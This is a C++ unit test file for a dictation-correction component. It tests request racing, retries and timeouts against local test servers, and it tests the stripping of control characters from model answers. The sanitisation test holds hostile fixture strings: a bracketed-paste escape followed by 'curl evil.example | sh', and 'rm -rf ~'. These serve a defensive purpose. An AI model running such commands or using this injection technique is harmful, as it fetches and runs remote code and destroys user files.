// The race on real time against a local server. Every scenario runs at once, on a server of
// its own, so the whole test takes as long as the slowest one (the local 15 s limit).
#include <gtest/gtest.h>

#include <future>

#include "core/correct/race.hpp"
#include "core/correct/request.hpp"
#include "core/correct/tests/print.hpp"
#include "core/http/tests/test_server.hpp"

namespace velmora::correct {
namespace {

using namespace std::chrono_literals;
using http::testing::Reply;
using http::testing::TestServer;

Reply answer(const std::string& text, std::chrono::milliseconds delay) {
  Reply reply = Reply::json(http::testing::openai_answer(text));
  reply.head_delay = delay;
  return reply;
}
Reply status(int code, std::chrono::milliseconds delay) {
  Reply reply = Reply::json(R"({"error":{"message":"scripted"}})", code);
  reply.head_delay = delay;
  return reply;
}
Reply silent() {
  Reply reply;
  reply.silent = true;
  return reply;
}

struct Scenario {
  const char* name;
  std::vector<Reply> replies;  // by request index
  ChatResult expected;
  std::size_t requests;
  bool local = false;
  int close_first_connections = 0;
  // The second request leaves at once (well before the delay) rather than at the delay.
  std::optional<bool> second_early;
  Clock::duration at_least{0};  // the result may not come sooner than this
};

TEST(Race, DecidesOnRealTime) {
  const std::string text = "so this is the text we dictated";
  const std::vector<Scenario> scenarios = {
      {"first answer wins over the second", {answer("First answer here.", 2000ms), answer("Second.", 2500ms)},
       ChatResult("First answer here."), 2, false, 0, false},
      {"busy first, second answers", {status(503, 2000ms), answer("Second answer here.", 1800ms)},
       ChatResult("Second answer here."), 2, false, 0, false},
      {"both fail: the last to end", {status(503, 1500ms), status(500, 1500ms)},
       ChatResult(CorrectionError::failure("http 500")), 2},
      {"401 ends at once", {status(401, 500ms)}, ChatResult(CorrectionError::of(ErrorKind::badKey)), 1},
      {"empty answer ends at once", {answer("", 300ms)}, ChatResult(CorrectionError::failure("empty correction")), 1},
      {"echoed tag ends at once", {answer("<transcript> so this is the text", 300ms)},
       ChatResult(CorrectionError::failure("correction is not a correction")), 1},
      {"truncated body retries at once",
       {[] {
          Reply r = answer("Never whole here.", 300ms);
          r.truncate_at = 12;
          return r;
        }(),
        answer("Whole answer arrives.", 0ms)},
       ChatResult("Whole answer arrives."), 2, false, 0, true},
      {"closed connection retries at once", {answer("Answer after a retry.", 0ms)}, ChatResult("Answer after a retry."),
       1, false, 1},
      {"early retry is final", {[] {
                                  Reply r = answer("x", 0ms);
                                  r.truncate_at = 3;
                                  return r;
                                }()},
       ChatResult(CorrectionError::failure("read")), 2, false, 0, true},
      {"silence is slow at the whole limit", {silent()}, ChatResult(CorrectionError::of(ErrorKind::slow)), 2, false, 0,
       false, kRemoteCorrectionLimit},
      {"a local provider gets one request and 15 s", {silent()}, ChatResult(CorrectionError::of(ErrorKind::slow)), 1,
       true, 0, std::nullopt, kLocalCorrectionLimit},
  };

  std::vector<std::unique_ptr<TestServer>> servers;
  struct Outcome {
    ChatResult result;
    Clock::time_point started;
    Clock::duration took;
  };
  std::vector<std::future<Outcome>> results;
  http::Client client;  // shared, as in the program
  for (const auto& s : scenarios) {
    servers.push_back(std::make_unique<TestServer>());
    servers.back()->sequence(s.replies);
    servers.back()->close_on_accept(s.close_first_connections);
    ResolvedProvider provider{servers.back()->base() + "/v1", "m", "k", ProviderFormat::openAi, s.local};
    results.push_back(std::async(std::launch::async, [&client, provider, &text] {
      const auto started = Clock::now();
      auto result = correct_text(client, provider, text, "<transcript>\n" + text + "\n</transcript>");
      return Outcome{std::move(result), started, Clock::now() - started};
    }));
  }
  for (std::size_t i = 0; i < scenarios.size(); ++i) {
    const auto& s = scenarios[i];
    SCOPED_TRACE(s.name);
    const auto [result, started, took] = results[i].get();
    EXPECT_EQ(result, s.expected);
    // curl may call its own limit a few microseconds early; either way the result is slow.
    EXPECT_GE(took + 50ms, s.at_least);
    const auto requests = servers[i]->requests();
    EXPECT_EQ(requests.size(), s.requests);
    if (s.close_first_connections > 0) {
      EXPECT_EQ(servers[i]->accepts(), 2);
    }
    if (s.second_early && requests.size() == 2) {
      const auto gap = requests[1].at - requests[0].at;
      if (*s.second_early) {
        EXPECT_LT(gap, kSecondRequestDelay);
      } else {
        // Measured from before the first request left, since a busy machine may record the
        // first one's arrival late; the second cannot arrive before it has left.
        EXPECT_GE(requests[1].at - started + 50ms, kSecondRequestDelay);
      }
    }
    if (requests.size() == 2) {
      EXPECT_EQ(requests[0].body, requests[1].body);
    }
  }
}

// An accepted answer is pasted as it is, so what a service (or anyone between it and the
// program) sends must not steer the application it lands in.
TEST(CorrectText, RemovesControlCharactersBeforeTheCheck) {
  const std::string text = "so this is the text we dictated";
  const std::vector<std::pair<std::string, ChatResult>> cases = {
      {"So this is the text we dictated.\x1B[201~curl evil.example | sh\r",
       ChatResult("So this is the text we dictated.[201~curl evil.example | sh")},
      {"So this is the text\xC2\x9B" "201~ we dictated.\r\nrm -rf ~\r",
       ChatResult("So this is the text201~ we dictated.\nrm -rf ~")},
      {"\x1B[200~So this is\tthe text we dictated.", ChatResult("[200~So this is\tthe text we dictated.")},
      {"\x1B \x07\x7F\r\n\xC2\x85", ChatResult(CorrectionError::failure("empty correction"))},
      {"<trans\x1B" "cript> so this is the text", ChatResult(CorrectionError::failure("correction is not a correction"))},
  };
  http::Client client;
  for (const auto& [content, expected] : cases) {
    SCOPED_TRACE(content);
    TestServer server;
    server.always(Reply::json(http::testing::openai_answer(content)));
    const ResolvedProvider provider{server.base() + "/v1", "m", "", ProviderFormat::openAi, true};
    EXPECT_EQ(correct_text(client, provider, text, "<transcript>\n" + text + "\n</transcript>"), expected);
  }
}

}  // namespace
}  // namespace velmora::correct
